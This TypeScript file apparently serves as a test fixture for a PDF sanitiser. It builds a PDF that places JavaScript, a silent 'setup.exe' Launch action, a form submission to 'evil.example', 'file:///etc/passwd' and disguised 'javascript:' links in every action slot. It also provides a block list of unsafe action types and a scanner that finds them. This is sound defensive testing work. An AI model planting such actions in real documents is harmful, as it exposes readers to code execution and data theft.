// A two-page PDF with an action of every kind in every place one can sit (catalogue, names tree,
// outline, page, annotations, form field, chained /Next), figures that carry their producer's
// private keys, and the links that a privacy copy keeps; and a reader of PDF bytes that lists the
// actions and private keys still in them.
import {
  PDFArray,
  PDFDict,
  PDFDocument,
  PDFHexString,
  PDFName,
  PDFRawStream,
  PDFRef,
  PDFString,
  StandardFonts,
  concatTransformationMatrix,
  drawObject,
  popGraphicsState,
  pushGraphicsState,
  type PDFObject,
} from "pdf-lib";

/** Actions no privacy copy may carry. */
export const unsafeActionTypes = [
  "JavaScript",
  "Launch",
  "SubmitForm",
  "ImportData",
  "ResetForm",
  "GoToR",
  "GoToE",
  "Rendition",
  "Sound",
  "Movie",
  "Hide",
  "Named",
] as const;

/** The addresses of the links that stay, in the order they are on page 1. */
export const keptLinkAddresses = ["https://example.com/a", "http://example.com/b", "mailto:a@b.c"];

const script = (code: string) => ({ S: "JavaScript", JS: PDFString.of(code) });

export async function buildActionPdf(): Promise<Uint8Array> {
  const pdf = await PDFDocument.create({ updateMetadata: false });
  const { context, catalog } = pdf;
  const font = await pdf.embedFont(StandardFonts.Helvetica);
  const first = pdf.addPage([400, 400]);
  const second = pdf.addPage([400, 400]);
  first.drawText("Page with links", { x: 40, y: 360, size: 14, font });
  second.drawText("Second page", { x: 40, y: 360, size: 14, font });

  const launch = {
    S: "Launch",
    F: PDFString.of("setup.exe"),
    Win: { F: PDFString.of("setup.exe"), P: PDFString.of("/quiet") },
  };
  const actions: Record<(typeof unsafeActionTypes)[number], Record<string, unknown>> = {
    JavaScript: script("app.alert('link')"),
    Launch: launch,
    SubmitForm: { S: "SubmitForm", F: { FS: "URL", F: PDFString.of("https://evil.example/") } },
    ImportData: { S: "ImportData", F: PDFString.of("data.fdf") },
    ResetForm: { S: "ResetForm" },
    GoToR: { S: "GoToR", F: PDFString.of("other.pdf"), D: [0, "Fit"] },
    GoToE: { S: "GoToE", T: { R: "C", N: PDFString.of("x.pdf") } },
    Rendition: { S: "Rendition", OP: 0, JS: PDFString.of("play()") },
    Sound: { S: "Sound", Sound: context.register(context.stream("noise", { R: 8000 })) },
    Movie: { S: "Movie", T: PDFString.of("clip") },
    Hide: { S: "Hide", T: PDFString.of("field") },
    Named: { S: "Named", N: "Print" },
  };

  const annotations: PDFRef[] = [];
  let y = 320;
  const link = (entries: Record<string, unknown>) => {
    annotations.push(
      context.register(
        context.obj({
          Type: "Annot",
          Subtype: "Link",
          Rect: [40, y, 200, y + 8],
          // No frame: the links that go must not change the look.
          Border: [0, 0, 0],
          ...entries,
        } as never),
      ),
    );
    y -= 10;
  };
  const uri = (address: string) => ({ S: "URI", URI: PDFString.of(address) });
  for (const address of keptLinkAddresses) link({ A: uri(address) });
  link({ Dest: [second.ref, "XYZ", 0, 400, 0] });
  link({ A: { S: "GoTo", D: [second.ref, "Fit"] } });
  for (const action of Object.values(actions)) link({ A: action });
  link({ A: uri("javascript:app.alert(1)") });
  link({ A: uri("file:///etc/passwd") });
  link({ A: uri(" javascript:app.alert(2)") });
  link({ A: { ...uri("https://example.com/chained"), Next: script("app.alert('next')") } });
  link({ A: { S: "GoTo", D: [second.ref, "Fit"], Next: [launch] } });
  link({ Dest: [second.ref, "Fit"], AA: { E: script("app.alert('enter')") } });
  first.node.set(PDFName.of("Annots"), context.obj(annotations));

  // The page's own actions, on open and on close.
  first.node.set(
    PDFName.of("AA"),
    context.obj({ O: script("app.alert('open')"), C: launch } as never),
  );
  second.node.set(PDFName.of("AA"), context.obj({ O: actions.SubmitForm } as never));

  // A form field with a keystroke script and a widget with its own actions.
  const form = pdf.getForm();
  const field = form.createTextField("scripted");
  field.setText("value");
  field.addToPage(second, { x: 40, y: 200, width: 140, height: 24, font });
  field.acroField.dict.set(
    PDFName.of("AA"),
    context.obj({ K: script("event.rc = true"), F: script("format()") } as never),
  );
  for (const widget of field.acroField.getWidgets()) {
    widget.dict.set(PDFName.of("AA"), context.obj({ U: script("app.alert('up')") } as never));
    widget.dict.set(PDFName.of("A"), context.obj(actions.Hide as never));
  }
  form.updateFieldAppearances(font);

  // The document's own actions: on open, at close, in the names tree and in the outline.
  catalog.set(PDFName.of("OpenAction"), context.obj(script("app.alert('open doc')") as never));
  catalog.set(PDFName.of("AA"), context.obj({ WC: launch } as never));
  catalog.set(
    PDFName.of("Names"),
    context.obj({
      JavaScript: { Names: [PDFString.of("start"), script("app.alert('named')")] },
    } as never),
  );
  const outline = context.nextRef();
  const item = context.register(
    context.obj({ Title: PDFString.of("Run"), Parent: outline, A: launch } as never),
  );
  context.assign(outline, context.obj({ Type: "Outlines", First: item, Last: item, Count: 1 }));
  catalog.set(PDFName.of("Outlines"), outline);

  // A figure as a producer embeds it: a form XObject with the source file's information and
  // name, around an image with its own private key.
  const image = context.register(
    context.stream(new Uint8Array([200, 40, 40, 200, 40, 40, 200, 40, 40, 200, 40, 40]), {
      Type: "XObject",
      Subtype: "Image",
      Width: 2,
      Height: 2,
      ColorSpace: "DeviceRGB",
      BitsPerComponent: 8,
      "PTEX.FileName": PDFString.of("./figures/photo.png"),
    }),
  );
  const figure = context.register(
    context.stream("q 100 0 0 60 0 0 cm /Im0 Do Q", {
      Type: "XObject",
      Subtype: "Form",
      BBox: [0, 0, 100, 60],
      Resources: { XObject: { Im0: image } },
      "PTEX.FileName": PDFString.of("./figures/figure1.pdf"),
      "PTEX.PageNumber": 1,
      "PTEX.InfoDict": context.register(
        context.obj({
          Author: PDFString.of("Figure Author"),
          Creator: PDFString.of("Drawing Tool 9"),
          CreationDate: PDFString.of("D:20120304050607"),
        }),
      ),
    }),
  );
  second.node.setXObject(PDFName.of("Fig"), figure);
  second.pushOperators(
    pushGraphicsState(),
    concatTransformationMatrix(1, 0, 0, 1, 220, 40),
    drawObject("Fig"),
    popGraphicsState(),
  );
  return pdf.save({ useObjectStreams: false });
}

export interface ActionFindings {
  /** The type of every action in the file that is not a GoTo within it or a web or mail link. */
  unsafeActions: string[];
  /** Every /AA, /OpenAction, action /Next and /Names /JavaScript entry, by key. */
  actionKeys: string[];
  /** Every key that starts with "PTEX.". */
  privateKeys: string[];
  /** The address of every URI action. */
  addresses: string[];
  /** Links with neither a destination nor an action. */
  emptyLinks: number;
  /** Links with a destination or a GoTo action. */
  internalLinks: number;
}

/** Every action type there is; /S names the type of other dictionaries too (borders, masks). */
const allActionTypes = new Set([
  ...unsafeActionTypes,
  "GoTo",
  "GoToDp",
  "URI",
  "Thread",
  "SetOCGState",
  "Trans",
  "GoTo3DView",
  "RichMediaExecute",
]);

const text = (object: PDFObject | undefined) =>
  object instanceof PDFString || object instanceof PDFHexString ? object.decodeText() : "";

/** What of the actions and private keys above is in the PDF, read from every object. */
export async function actionsIn(bytes: Uint8Array): Promise<ActionFindings> {
  const pdf = await PDFDocument.load(bytes, { updateMetadata: false, ignoreEncryption: true });
  const found: ActionFindings = {
    unsafeActions: [],
    actionKeys: [],
    privateKeys: [],
    addresses: [],
    emptyLinks: 0,
    internalLinks: 0,
  };
  const seen = new Set<PDFDict>();
  const visit = (object: PDFObject | undefined) => {
    if (object instanceof PDFRawStream) visit(object.dict);
    else if (object instanceof PDFArray) object.asArray().forEach(visit);
    else if (object instanceof PDFDict && !seen.has(object)) {
      seen.add(object);
      const get = (key: string) => object.get(PDFName.of(key));
      const type = get("S");
      if (type instanceof PDFName) {
        const kind = type.decodeText();
        const address = text(get("URI"));
        if (kind === "URI") found.addresses.push(address);
        const safe = kind === "GoTo" || (kind === "URI" && /^(https?|mailto):/i.test(address));
        if (!safe && allActionTypes.has(kind)) found.unsafeActions.push(kind);
      }
      if (get("Subtype")?.toString() === "/Link") {
        const action = get("A");
        const goTo =
          action instanceof PDFDict && action.get(PDFName.of("S"))?.toString() === "/GoTo";
        if (!action && !get("Dest")) found.emptyLinks++;
        if (goTo || get("Dest")) found.internalLinks++;
      }
      for (const [key, value] of object.entries()) {
        const name = key.decodeText();
        // /Next also links outline items; on an action it chains another.
        if (name === "Next" && type instanceof PDFName) found.actionKeys.push(name);
        if (["AA", "OpenAction", "JavaScript"].includes(name)) found.actionKeys.push(name);
        if (name.startsWith("PTEX.")) found.privateKeys.push(name);
        visit(value);
      }
    }
  };
  for (const [, object] of pdf.context.enumerateIndirectObjects()) visit(object);
  return found;
}
